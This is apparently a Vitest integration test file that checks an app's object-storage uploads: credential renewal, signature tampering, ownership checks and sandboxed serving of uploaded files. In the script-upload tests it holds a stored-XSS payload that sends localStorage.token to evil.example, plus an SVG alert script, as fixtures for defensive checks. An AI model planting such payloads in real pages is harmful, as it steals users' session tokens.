import net from 'node:net';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { AuthorAreaApi } from '@/network/author_area/api_author_area';
import { OssApi } from '@/app/api/oss/oss_api';
import { objectUrl } from '@/app/api/oss/oss_client';
import { ossSignature } from '@/app/api/oss/oss_signature';
import { startAuthorAreaHarness, type AuthorAreaHarness } from './client_harness';

const MINUTE = 60_000;

describe('object storage against the local server', () => {
  let h: AuthorAreaHarness;
  const realNow = () => new Date();
  const stsRequests = async () => (await h.recorded('/aliyun/getSTS')).length;
  const file = (name: string, text: string, type = '') => new File([text], name, { type });

  /** Moves both clocks, the app's and the server's. */
  const shiftClocks = (ms: number) => {
    OssApi.clock = () => new Date(Date.now() + ms);
    h.server.ctx.now = () => new Date(Date.now() + ms);
  };

  beforeAll(async () => {
    h = await startAuthorAreaHarness(['dev', 'images', 'aliyun']);
  });
  afterEach(async () => {
    shiftClocks(0);
    OssApi.prefix = undefined;
    h.server.ctx.now = realNow;
    await h.dev('DELETE', '/dev/faults');
    await h.dev('POST', '/dev/aliyun/sts', {});
    await h.dev('DELETE', '/dev/requests');
  });
  afterAll(() => h.close());

  it('uploads a signed file that the bucket then serves', async () => {
    await h.signIn('moran');
    const path = await OssApi.upload(file('cover.JPG', 'jpeg bytes'));
    expect(path).toMatch(/^image\/\d{4}\/\d{2}\/\d{2}\/[0-9a-f]{8}-[0-9a-f]{4}-1[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12}\.jpg$/);
    const res = await fetch(OssApi.getUrlWithPrefix(path));
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe('image/jpeg');
    expect(await res.text()).toBe('jpeg bytes');
    const [put] = await h.recorded('/oss/');
    const headerNames = put.headers.map(([k]: [string]) => k.toLowerCase());
    expect(headerNames).toEqual(expect.arrayContaining(['x-oss-date', 'x-oss-security-token', 'authorization']));
    expect(headerNames).not.toContain('deviceid');
  });

  it.each([
    ['clip.MP4', 'video/mp4', /^video\/.*\.mp4$/, 'video/mp4'],
    ['clip.mov', '', /^video\/.*\.mov$/, 'video/quicktime'],
    ['scan', '', /^image\/.*\.\*$/, 'application/octet-stream'],
  ])('stores %s under its real kind and type', async (name, type, key, contentType) => {
    await h.signIn('moran');
    const path = await OssApi.upload(file(name, 'bytes', type));
    expect(path).toMatch(key);
    const stored = h.server.ctx.db.prepare('SELECT content_type FROM objects WHERE key = ?').get(path) as { content_type: string };
    expect(stored.content_type).toBe(contentType);
  });

  it('reuses credentials until shortly before they expire, then renews them', async () => {
    await h.signIn('moran');
    await h.recorded('/aliyun/getSTS');
    expect(await OssApi.upload(file('a.png', '1'))).not.toBe('');
    expect(await OssApi.upload(file('b.png', '2'))).not.toBe('');
    expect(await stsRequests()).toBe(1);

    // 57 minutes on, the one-hour credentials are inside the safety margin.
    shiftClocks(57 * MINUTE);
    expect(await OssApi.upload(file('c.png', '3'))).not.toBe('');
    expect(await stsRequests()).toBe(1);
    expect(await OssApi.upload(file('d.png', '4'))).not.toBe('');
    expect(await stsRequests()).toBe(0);
  });

  it('starts every sign-in with fresh credentials and uploads nothing signed out', async () => {
    await h.signIn('moran');
    await OssApi.upload(file('a.png', '1'));
    await h.signIn('fengqi');
    await OssApi.upload(file('b.png', '2'));
    expect(await stsRequests()).toBe(2);

    h.session.signOut();
    expect(await OssApi.upload(file('c.png', '3'))).toBe('');
    expect(await h.recorded('/')).toEqual([]);
  });

  it('drops credentials that arrive after the account changed', async () => {
    await h.signIn('moran');
    await h.dev('POST', '/dev/faults', { path: '/aliyun/getSTS', latencyMs: 150, times: 1 });
    const pending = AuthorAreaApi.getAliOssTokenAndInit();
    h.session.signOut();
    expect(await pending).toBeUndefined();
  });

  it('fails the upload when the credentials answer is unusable', async () => {
    await h.signIn('moran');
    await h.dev('POST', '/dev/faults', { path: '/aliyun/getSTS', body: { code: 200, data: { AccessKeyId: 'x', AccessKeySecret: 'y', SecurityToken: 't', Expiration: 'soon' } } });
    expect(await OssApi.upload(file('a.png', '1'))).toBe('');
  });

  describe('the bucket refuses a tampered upload', () => {
    const cases: [string, (put: Put) => void, string][] = [
      ['a body type other than the signed one', (p) => (p.headers['content-type'] = 'text/html'), 'SignatureDoesNotMatch'],
      ['another object key', (p) => (p.url = p.url.replace(/\.png$/, '.svg')), 'SignatureDoesNotMatch'],
      ['another security token', (p) => (p.headers['x-oss-security-token'] = 'forged'), 'InvalidSecurityToken'],
      ['no security token', (p) => delete p.headers['x-oss-security-token'], 'InvalidSecurityToken'],
      ['a forged signature', (p) => (p.headers.authorization = p.headers.authorization.replace(/:.*$/, ':AAAA')), 'SignatureDoesNotMatch'],
      ['an unknown key id', (p) => (p.headers.authorization = 'OSS STS.unknown:AAAA'), 'InvalidAccessKeyId'],
      ['a stale date', (p) => (p.headers['x-oss-date'] = new Date(Date.now() - 20 * MINUTE).toUTCString()), 'RequestTimeTooSkewed'],
      ['a date other than the signed one', (p) => (p.headers['x-oss-date'] = new Date(Date.now() + 1000).toUTCString()), 'SignatureDoesNotMatch'],
    ];

    interface Put {
      url: string;
      headers: Record<string, string>;
    }

    async function signedPut(): Promise<Put> {
      const credentials = (await AuthorAreaApi.getAliOssTokenAndInit())!;
      const key = 'image/2026/01/01/tamper-test.png';
      const date = new Date().toUTCString();
      const headers: Record<string, string> = {
        'content-type': 'image/png',
        'x-oss-date': date,
        'x-oss-security-token': credentials.securityToken!,
      };
      const signature = ossSignature(credentials.accessKeySecret, { method: 'PUT', contentType: 'image/png', date, headers, bucket: 'zoru-novel', key });
      headers.authorization = `OSS ${credentials.accessKeyId}:${signature}`;
      return { url: objectUrl(`${h.base}/oss/zoru-novel/`, key), headers };
    }

    const send = (p: Put) => fetch(p.url, { method: 'PUT', headers: p.headers, body: 'bytes' });

    it('accepts the untouched request', async () => {
      await h.signIn('moran');
      expect((await send(await signedPut())).status).toBe(200);
    });

    it.each(cases)('with %s', async (_name, tamper, code) => {
      await h.signIn('moran');
      const put = await signedPut();
      tamper(put);
      const res = await send(put);
      expect(res.status).toBe(403);
      expect(await res.text()).toContain(`<Code>${code}</Code>`);
    });

    it('after the credentials expired', async () => {
      await h.signIn('moran');
      await h.dev('POST', '/dev/aliyun/sts', { ttlSeconds: 60 });
      const put = await signedPut();
      h.server.ctx.now = () => new Date(Date.now() + 2 * MINUTE);
      const res = await send(put);
      expect(await res.text()).toContain('<Code>SecurityTokenExpired</Code>');
    });
  });

  describe('uploads that would run script on the app\'s origin or touch another user\'s objects', () => {
    /** A PUT signed as the client signs it, for any key and type. */
    async function put(key: string, contentType: string, body: string): Promise<Response> {
      const credentials = (await AuthorAreaApi.getAliOssTokenAndInit())!;
      const date = new Date().toUTCString();
      const headers: Record<string, string> = { 'content-type': contentType, 'x-oss-date': date, 'x-oss-security-token': credentials.securityToken! };
      const signature = ossSignature(credentials.accessKeySecret, { method: 'PUT', contentType, date, headers, bucket: 'zoru-novel', key });
      headers.authorization = `OSS ${credentials.accessKeyId}:${signature}`;
      return fetch(objectUrl(`${h.base}/oss/zoru-novel/`, key), { method: 'PUT', headers, body });
    }
    const stolen = '<script>fetch("https://evil.example/?t="+localStorage.token)</script>';

    it.each([
      ['an HTML page', 'text/html', stolen],
      ['an SVG picture with a script', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>`],
      ['a type with parameters', 'text/html; charset=utf-8', stolen],
    ])('serves %s as inert bytes in a sandbox', async (_name, type, body) => {
      await h.signIn('moran');
      const key = `image/2026/01/02/${crypto.randomUUID()}.png`;
      expect((await put(key, type, body)).status).toBe(200);
      for (const url of [`${h.base}/img/${key}`, `${h.base}/oss/zoru-novel/${key}`]) {
        const res = await fetch(url);
        expect(res.headers.get('content-type')).toBe('application/octet-stream');
        expect(res.headers.get('x-content-type-options')).toBe('nosniff');
        expect(res.headers.get('content-security-policy')).toContain('sandbox');
        expect(await res.text()).toBe(body);
      }
    });

    it('refuses to overwrite another user\'s object, and lets the owner replace it', async () => {
      await h.signIn('moran');
      const key = `image/2026/01/02/${crypto.randomUUID()}.jpg`;
      expect((await put(key, 'image/jpeg', 'avatar of moran')).status).toBe(200);
      await h.signIn('fengqi');
      const res = await put(key, 'image/jpeg', 'replaced by fengqi');
      expect(res.status).toBe(403);
      expect(await res.text()).toContain('<Code>AccessDenied</Code>');
      expect(await (await fetch(`${h.base}/img/${key}`)).text()).toBe('avatar of moran');
      await h.signIn('moran');
      expect((await put(key, 'image/jpeg', 'new avatar')).status).toBe(200);
      expect(await (await fetch(`${h.base}/img/${key}`)).text()).toBe('new avatar');
    });

    it.each(['avatar/3.png', 'cover/12.png', 'web/agreement.html', 'image/x.png'])('refuses a key outside the upload keys: %s', async (key) => {
      await h.signIn('moran');
      const res = await put(key, 'image/png', 'bytes');
      expect(res.status).toBe(403);
      expect((await fetch(`${h.base}/img/${key}`)).headers.get('content-type')).not.toBe('image/png');
    });

    it('answers an unsigned 64 MB upload before reading its body', async () => {
      const { port } = new URL(h.base);
      const status = await new Promise<number>((resolve, reject) => {
        const socket = net.connect(Number(port), '127.0.0.1', () => {
          socket.write(`PUT /oss/zoru-novel/image/2026/01/02/big.png HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\nContent-Type: image/png\r\nContent-Length: ${64 * 1024 * 1024}\r\n\r\n`);
          socket.write(Buffer.alloc(1024));
        });
        socket.on('data', (chunk) => {
          const match = /^HTTP\/1\.1 (\d{3})/.exec(chunk.toString());
          if (match) {
            socket.destroy();
            resolve(Number(match[1]));
          }
        });
        socket.on('error', reject);
      });
      expect(status).toBe(403);
    });
  });

  it('answers the object key when the display prefix is another address, and the key shows there', async () => {
    await h.signIn('moran');
    await OssApi.initPrefix();
    expect(OssApi.prefix?.domain).toBe(`${h.base}/img/`);
    const path = await OssApi.upload(file('a.webp', 'webp'));
    expect(path).toMatch(/^image\/\d{4}\/\d{2}\/\d{2}\/[0-9a-f-]+\.webp$/);
    expect(OssApi.getUrlWithPrefix(path)).toBe(`${h.base}/img/${path}`);
    expect(await (await fetch(OssApi.getUrlWithPrefix(path))).text()).toBe('webp');
  });
});
